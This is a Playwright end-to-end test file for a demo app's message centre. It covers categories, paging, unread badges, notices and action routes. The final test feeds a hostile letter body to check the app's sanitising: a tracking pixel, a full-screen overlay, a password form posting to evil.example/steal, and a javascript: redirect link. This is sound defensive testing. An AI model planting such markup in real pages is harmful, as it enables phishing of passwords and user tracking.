import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { DemoAccounts } from "../demo/seed";
import {
  demoApi,
  demoControl,
  pushRoute,
  resetDemo,
  sendFromHost,
  serveDemoApp,
  signedInPhone,
  snap,
} from "./support";

serveDemoApp();

/** The home header's message button, whose name starts with the unread badge's. */
const messageButton = (page: Page) => page.getByTestId("home-page").getByRole("button", { name: /消息$/ });

async function openMessageCentre(page: Page): Promise<void> {
  await messageButton(page).click();
  await page.getByTestId("message-page").waitFor();
}

async function back(page: Page, testId: string): Promise<void> {
  await page.getByTestId(testId).getByRole("button", { name: "返回" }).click();
  await expect.poll(() => page.getByTestId(testId).count()).toBe(0);
}

/** Opens a letter of the system category from the home tab, reads it and goes back home. */
async function readSystemLetter(page: Page, title: string): Promise<void> {
  await openMessageCentre(page);
  await page
    .getByTestId("message-page")
    .getByRole("button", { name: /系统通知/ })
    .click();
  await page.getByTestId("message-list-page").getByText(title).click();
  await page.getByTestId("message-detail-page").getByRole("heading", { name: title }).waitFor();
  await back(page, "message-detail-page");
  await back(page, "message-list-page");
  await back(page, "message-page");
}

/** The unread letters of all categories, as the platform reports them to the signed-in partner. */
async function totalUnread(page: Page): Promise<number> {
  let total = 0;
  for (const type of [4, 5, 6, 7, 8]) total += await unread(page, type);
  return total;
}

/** The unread letters of a category, as the platform reports them to the signed-in partner. */
async function unread(page: Page, letterType: number): Promise<number> {
  const [token, userBaseId] = await page.evaluate(() =>
    ["token_key", "user_id_key"].map((key) => JSON.parse(localStorage.getItem(key) ?? "null") as string),
  );
  const answer = await demoApi(
    "mcenter/api/letter/home",
    { userBaseId, platNo: "21", readGroup: "2" },
    token,
  );
  const categories = answer.data as { letterType: number; unread: number }[];
  return categories.find((c) => c.letterType === letterType)?.unread ?? -1;
}

describe("message centre", () => {
  it("lists the categories, pages through letters, and marks a letter read by opening it", async () => {
    // The reduced-app partner, whose home tab runs no start-up pop-ups.
    const { context, page } = await signedInPhone(DemoAccounts.plain, { open: "/" });
    await openMessageCentre(page);
    const centre = page.getByTestId("message-page");
    // The campaign of the month its notice was posted in: the clock's December.
    await centre.getByText("栖岚汇 12 月激活冲刺活动公告").waitFor();
    const categories = centre.getByRole("list", { name: "消息分类" }).getByRole("button");
    await expect.poll(() => categories.count()).toBe(5);
    expect(await categories.allInnerTexts()).toEqual([
      "系统通知\n系统升级通知",
      "订单通知\n订单已发货",
      "团队通知\n新伙伴加入",
      "财务通知\n分润到账",
      "活动通知\n夏日激活季",
    ]);
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-centre");

    const before = await unread(page, 4);
    expect(before).toBeGreaterThan(0);
    await categories.filter({ hasText: "系统通知" }).click();
    const list = page.getByTestId("message-list-page");
    await list.getByText("系统升级通知").waitFor();
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-letter-list");

    // Scrolling to the end loads the later pages until the platform has no more.
    const scroller = list.getByRole("region", { name: "系统通知" });
    for (let i = 0; i < 10 && (await list.getByText("已经到底了哦～").count()) === 0; i += 1) {
      await scroller.evaluate((el) => {
        el.scrollTop = el.scrollHeight;
      });
      await page.waitForTimeout(300);
    }
    await list.getByText("已经到底了哦～").waitFor();
    expect(await list.getByText("查看详情").count()).toBe(23);
    await scroller.evaluate((el) => {
      el.scrollTop = 0;
    });

    await list.getByText("系统升级通知").click();
    const detail = page.getByTestId("message-detail-page");
    await detail.getByRole("heading", { name: "系统升级通知" }).waitFor();
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-letter-detail");
    await detail.getByRole("button", { name: "我知道了" }).click();
    await expect.poll(() => detail.count()).toBe(0);
    await expect.poll(() => unread(page, 4)).toBe(before - 1);
    await back(page, "message-list-page");
    await back(page, "message-page");
    await context.close();
  });

  it("shows on the home badge the letters still unread, one fewer for each letter opened", async () => {
    // Every letter unread again: the tests above have read some.
    await resetDemo();
    const { context, page } = await signedInPhone(DemoAccounts.plain, { open: "/" });
    const total = await totalUnread(page);
    await readSystemLetter(page, "系统升级通知");
    const badge = messageButton(page).getByRole("status");
    await expect
      .poll(() => badge.getAttribute("aria-label"), { timeout: 5000 })
      .toBe(`${total - 1}条未读消息`);
    await page.waitForTimeout(400); // the page has slid out
    await snap(page, "message-home-badge");
    await readSystemLetter(page, "账户安全提醒");
    await expect
      .poll(() => badge.getAttribute("aria-label"), { timeout: 5000 })
      .toBe(`${total - 2}条未读消息`);
    await context.close();
  });

  it("opens a letter's detail for the host's jumpMessage call with its id", async () => {
    const { context, page } = await signedInPhone(DemoAccounts.plain, { open: "/" });
    await sendFromHost(page, "jumpMessage", "4005");
    const detail = page.getByTestId("message-detail-page");
    await detail.getByRole("heading", { name: "分润到账提醒" }).waitFor();
    await detail.getByRole("button", { name: "查看财务通知" }).waitFor();
    await context.close();
  });

  it("shows a notice with a picture and one with a web body whose page closes it", async () => {
    const { context, page } = await signedInPhone(DemoAccounts.plain, { open: "/" });
    await openMessageCentre(page);
    await page.getByTestId("message-page").getByText("公告", { exact: true }).click();
    const notices = page.getByTestId("notice-list-page");
    await notices.getByText("系统维护公告").waitFor();
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-notice-list");

    await notices.getByText("栖岚汇 12 月激活冲刺活动公告").click();
    const detail = page.getByTestId("message-detail-page");
    const picture = detail.getByRole("img", { name: "消息图片" });
    await picture.waitFor();
    await expect
      .poll(() => picture.evaluate((img) => (img as HTMLImageElement).naturalWidth))
      .toBeGreaterThan(0);
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-notice-picture");
    await back(page, "message-detail-page");

    await notices.getByText("服务协议更新说明").click();
    const frame = page.frameLocator('[data-testid="message-detail-page"] iframe[title="消息详情"]');
    await frame.getByRole("heading", { name: "服务协议更新说明" }).waitFor();
    await expect.poll(() => page.getByTestId("message-web-cover").count()).toBe(0);
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-notice-web");
    // The page's own button posts on the script channel; the notice's action 10 closes the detail.
    await frame.getByRole("button", { name: "我已阅读" }).click();
    await expect.poll(() => page.getByTestId("message-detail-page").count()).toBe(0);
    await notices.getByText("系统维护公告").waitFor();
    await context.close();
  });

  it("opens the registered route a letter's action names, keeping the letter below", async () => {
    const { context, page } = await signedInPhone(DemoAccounts.plain, { open: "/" });
    await openMessageCentre(page);
    await page
      .getByTestId("message-page")
      .getByRole("button", { name: /系统通知/ })
      .click();
    await page.getByTestId("message-list-page").getByText("分润到账提醒").click();
    const detail = page.getByTestId("message-detail-page");
    await detail.getByRole("button", { name: "查看财务通知" }).click();
    const finance = page
      .getByTestId("message-list-page")
      .filter({ has: page.getByRole("heading", { name: "财务通知" }) });
    await finance.getByText("提现成功").waitFor();
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-action-route");
    await finance.getByRole("button", { name: "返回" }).click();
    await expect.poll(() => finance.count()).toBe(0);
    await detail.getByRole("heading", { name: "分润到账提醒" }).waitFor();
    await context.close();
  });

  it("keeps a hostile letter body inside its page: links open in the app's web page, no form, no cover, no foreign picture", async () => {
    const { context, page } = await signedInPhone(DemoAccounts.plain);
    // Every request for a picture of another host, fetched or not.
    const foreign: string[] = [];
    page.on("request", (request) => {
      if (new URL(request.url()).hostname.endsWith("tracker.example")) foreign.push(request.url());
    });
    await context.route("**://*.tracker.example/**", (route) => route.fulfill({ status: 204 }));
    await context.route("**://tracker.example/**", (route) => route.fulfill({ status: 204 }));
    const body =
      '<p>尊敬的合伙人<img src="https://tracker.example/pixel.gif?uid=100003" alt="像素"></p>' +
      '<p><img src="//img.tracker.example/a.png" alt="广告"><img src="/demo-static/message/notice-101.svg" alt="活动海报"></p>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:#c00">盖住全屏</div>' +
      '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="p"><button>提交</button></form>' +
      '<p><a href="https://evil.example/away">离开</a> <a href="https://evil.example/new" target="_blank">新窗口</a> ' +
      "<a href=\"javascript:location.href='https://evil.example/'\">脚本</a></p>";
    await demoControl("fault", {
      mode: "code",
      code: 100000,
      path: "mcenter/api/get/letter/detail",
      data: {
        mcenterLetterReadId: "X1",
        letterReadTitle: "恶意信件",
        createTime: "2024-06-18 09:30:00",
        letterReadContent: body,
        buttonAction: 10,
        buttonLabel: "",
        methodParam: "",
      },
    });
    const appUrl = page.url();
    await pushRoute(page, "/messageDetailPage", { messageId: "X1", messageType: 2 });
    const detail = page.getByTestId("message-detail-page");
    await detail.getByText("盖住全屏").waitFor();
    expect(await detail.locator("form, input, button:has-text('提交'), [style*='fixed']").count()).toBe(0);
    // The platform's own picture shows; the others are not in the body and were never asked for.
    const poster = detail.getByAltText("活动海报");
    await expect
      .poll(() => poster.evaluate((img) => (img as HTMLImageElement).naturalWidth))
      .toBeGreaterThan(0);
    expect(await detail.getByAltText("像素").count()).toBe(0);
    expect(await detail.getByAltText("广告").count()).toBe(0);
    expect(foreign).toEqual([]);
    // Nothing lies over the title bar: the point at the back arrow belongs to the arrow.
    const arrow = detail.getByRole("button", { name: "返回" });
    const box = await arrow.boundingBox();
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest("button")?.getAttribute("aria-label") ?? null,
      [(box?.x ?? 0) + (box?.width ?? 0) / 2, (box?.y ?? 0) + (box?.height ?? 0) / 2] as const,
    );
    expect(hit).toBe("返回");
    await page.waitForTimeout(400); // the page has slid in
    await snap(page, "message-hostile-markup");

    // A script link is refused where it is.
    await detail.getByText("脚本").click();
    await page.getByText("链接地址有误，无法打开").waitFor();
    expect(page.url()).toBe(appUrl);
    for (const name of ["离开", "新窗口"]) {
      await detail.getByText(name).click();
      const web = page.getByTestId("webview-page");
      await web.getByRole("heading", { name }).waitFor();
      expect(await web.locator("iframe").getAttribute("src")).toMatch(/^https:\/\/evil\.example\//);
      expect(page.url()).toBe(appUrl);
      expect(context.pages()).toHaveLength(1);
      await web.getByRole("button", { name: "返回" }).click();
      await expect.poll(() => web.count()).toBe(0);
    }
    expect(foreign).toEqual([]);
    await resetDemo();
    await context.close();
  });
});
